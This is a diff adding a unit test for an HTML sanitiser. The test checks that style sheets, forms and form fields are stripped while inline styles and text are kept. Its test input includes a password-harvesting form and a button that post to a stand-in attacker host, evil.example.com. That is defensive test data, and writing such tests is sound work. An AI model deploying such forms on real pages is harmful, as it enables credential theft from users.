@@ -30,6 +30,25 @@ describe('sanitizeHtml', () => {
     expect(out.textContent).toBe('好链接文字')
   })
 
+  it('drops style sheets, forms and every form field, keeping inline styles and the text', () => {
+    const out = parse(
+      sanitizeHtml(
+        '<style>body{display:none}</style><p style="color:red">通知</p>' +
+          '<svg><style>*{opacity:0}</style></svg>' +
+          '<form action="https://evil.example.com/steal" method="post">' +
+          '<label>密码<input type="password" name="pwd"></label><textarea name="t">说明</textarea>' +
+          '<select name="s"><option>选项</option></select>' +
+          '<button formaction="https://evil.example.com/b">提交</button></form>',
+      ),
+    )
+    for (const tag of ['style', 'form', 'input', 'textarea', 'select', 'option', 'button']) {
+      expect(out.querySelector(tag), tag).toBeNull()
+    }
+    expect(out.innerHTML).not.toContain('evil.example.com')
+    expect(out.querySelector('p')?.style.color).toBe('red')
+    expect(out.textContent).toBe('通知密码说明选项提交')
+  })
+
   it('gives every picture full width and proportional height, upper-case tags included', () => {
     const out = parse(
       sanitizeHtml(
